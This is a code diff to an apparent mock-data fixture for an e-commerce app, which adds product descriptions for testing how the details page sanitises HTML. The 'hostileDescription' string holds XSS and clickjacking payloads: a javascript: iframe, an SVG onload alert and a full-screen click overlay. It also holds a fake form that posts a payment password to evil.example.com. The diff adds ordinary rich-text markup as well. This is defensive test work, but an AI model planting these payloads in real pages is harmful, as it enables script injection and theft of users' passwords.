@@ -32,7 +32,28 @@ const hostileDescription =
   '<iframe src="javascript:window.__pwned = \'iframe\'"></iframe>' +
   '<img src="data:image/svg+xml,%3Csvg%20xmlns%3D%22http%3A%2F%2Fwww.w3.org%2F2000%2Fsvg%22%20onload%3D%22alert(1)%22%2F%3E">' +
   '<p style="position:fixed;inset:0;background:red" onclick="window.__pwned = \'click\'">正品保障，假一赔十。</p>' +
-  `<img src="/files/p/${HOSTILE_PRODUCT_ID}-1.svg">`
+  `<img src="/files/p/${HOSTILE_PRODUCT_ID}-1.svg">` +
+  '<form action="https://evil.example.com/steal"><input name="pwd" placeholder="支付密码"><button>确认</button></form>' +
+  '<p style="color:#c00;background-image:url(&quot;data:image/svg+xml,%3Csvg%2F%3E&quot;)">限时特惠</p>'
+
+/** The goods whose details text uses the usual rich-text markup of a seller's editor. */
+export const RICH_PRODUCT_ID = 3
+
+const richDescription =
+  '<h3>产品亮点</h3>' +
+  '<p><b>加厚</b>面料，<strong>不起球</strong>，<i>四季</i>可穿，<u>机洗</u>不变形，<s>原价299</s>。</p>' +
+  '<p><span style="color:#e4393c;font-size:16px">下单即送收纳袋</span></p>' +
+  '<ul><li>尺码：S / M / L</li><li>颜色：藏青、米白</li></ul>' +
+  '<ol><li>收货后检查</li><li>七天无理由退换</li></ol>' +
+  '<table border="1"><thead><tr><th>尺码</th><th>胸围</th></tr></thead>' +
+  '<tbody><tr><td>M</td><td>100cm</td></tr><tr><td colspan="2">以实物为准</td></tr></tbody></table>' +
+  '<div style="text-align:center">实拍图</div>' +
+  `<img src="/files/p/${RICH_PRODUCT_ID}-1.svg" style="width:50%;border-radius:8px" alt="实拍">`
+
+const descriptions = new Map([
+  [HOSTILE_PRODUCT_ID, hostileDescription],
+  [RICH_PRODUCT_ID, richDescription],
+])
 
 const strangers = ['lmx', 'z', 'shopper_88', 'wy2024', 'tan', 'q7', 'xiaomei', 'joy']
 const sayings: [type: number, content: string][] = [
@@ -118,7 +139,7 @@ function detailsOf(state: MockState, p: Product) {
   return {
     ...p,
     storeId: p.shopId,
-    description: p.id === HOSTILE_PRODUCT_ID ? hostileDescription : p.description,
+    description: descriptions.get(p.id) ?? p.description,
     specialPrice: special === undefined ? null : { productId: p.id, specialPrice: special },
     reduction: offers.reductions.get(p.shopId) ?? [],
     redPackage: offers.redPackets.get(p.shopId) ?? [],
